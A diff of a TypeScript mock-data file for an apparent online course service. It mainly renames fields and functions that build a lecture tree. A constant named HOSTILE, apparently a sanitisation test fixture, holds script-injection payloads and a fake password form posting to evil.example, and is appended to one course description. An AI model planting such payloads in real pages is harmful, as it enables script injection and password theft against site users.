@@ -1,12 +1,12 @@
-/** The courses of the learning service, as far as they are the same for everybody. */
+/** Courses and lectures are the same for all users. `learners.ts` has the users' posts and notes. */
 export interface Lecture {
   id: number;
   name: string;
-  /** Ids of what lies above it, from the top. */
-  above: number[];
+  /** The ids of the lectures that contain this one, from the top. */
+  ancestors: number[];
   children: Lecture[];
   nature: 'lecture' | 'quiz';
-  /** What it says; without a page, the service has only a word for the learner. */
+  /** HTML. Without a page, the service sends only the message. */
   page?: string;
   message?: string;
   video?: 'there' | 'slow' | 'renewed' | 'missing' | 'none offered';
@@ -37,7 +37,7 @@ const HOSTILE = `<script>document.title = 'taken'</script><img src="x" onerror="
 <form action="https://evil.example"><input name="password" placeholder="Your password"></form>
 <iframe srcdoc="<script>top.document.title = 'taken'</script>"></iframe>`;
 
-/** With a table of contents, a formula, a drawing and colours of its own. */
+/** A page with a table of contents, a formula, a drawing and its own colours. */
 const SHADOWS = `<style>:root { --shade: #dfe8ea } body { background: var(--shade) }</style>
 <h1>Shadows</h1><ol><li><a href="#length">How long they are</a></li><li><a href="#moon">The moon's</a></li></ol>
 ${'<p>Each thing that light does not go through has one.</p>'.repeat(40)}
@@ -106,7 +106,7 @@ export const courses: Course[] = [
     type: 'progressive',
     discussion: 'enable',
     description: `<p>Where <b>light</b> comes from and what it does. See <a href="https://light.example">the museum</a>, and <a href="lists/experiments">what we shall try</a>.</p>${HOSTILE}`,
-    topics: plant(LIGHT, 1100),
+    topics: createLectures(LIGHT, 1100),
   },
   {
     id: 12,
@@ -114,7 +114,7 @@ export const courses: Course[] = [
     type: 'collateral',
     discussion: 'disable',
     description: null,
-    topics: plant(
+    topics: createLectures(
       [
         {
           name: 'Cakes',
@@ -143,26 +143,26 @@ export const courses: Course[] = [
     type: 'collateral',
     discussion: 'enable',
     description: null,
-    topics: plant(SEA, 1400),
+    topics: createLectures(SEA, 1400),
   },
 ];
 
-/** Gives each lecture its id and its place. */
-function plant(samples: Sample[], firstId: number): Lecture[] {
+/** Adds the ids and the ancestors to the lectures. */
+function createLectures(samples: Sample[], firstId: number): Lecture[] {
   let id = firstId;
-  const grow = (all: Sample[], above: number[]): Lecture[] =>
+  const create = (all: Sample[], ancestors: number[]): Lecture[] =>
     all.map(({ children = [], ...sample }) => {
-      const own = id++;
+      const lectureId = id++;
       return {
         nature: 'lecture',
         ...sample,
-        id: own,
-        above,
-        children: grow(children, [...above, own]),
+        id: lectureId,
+        ancestors,
+        children: create(children, [...ancestors, lectureId]),
       };
     });
-  return grow(samples, []);
+  return create(samples, []);
 }
 
-export const withAllBelow = (lectures: Lecture[]): Lecture[] =>
-  lectures.flatMap((lecture) => [lecture, ...withAllBelow(lecture.children)]);
+export const withDescendants = (lectures: Lecture[]): Lecture[] =>
+  lectures.flatMap((lecture) => [lecture, ...withDescendants(lecture.children)]);
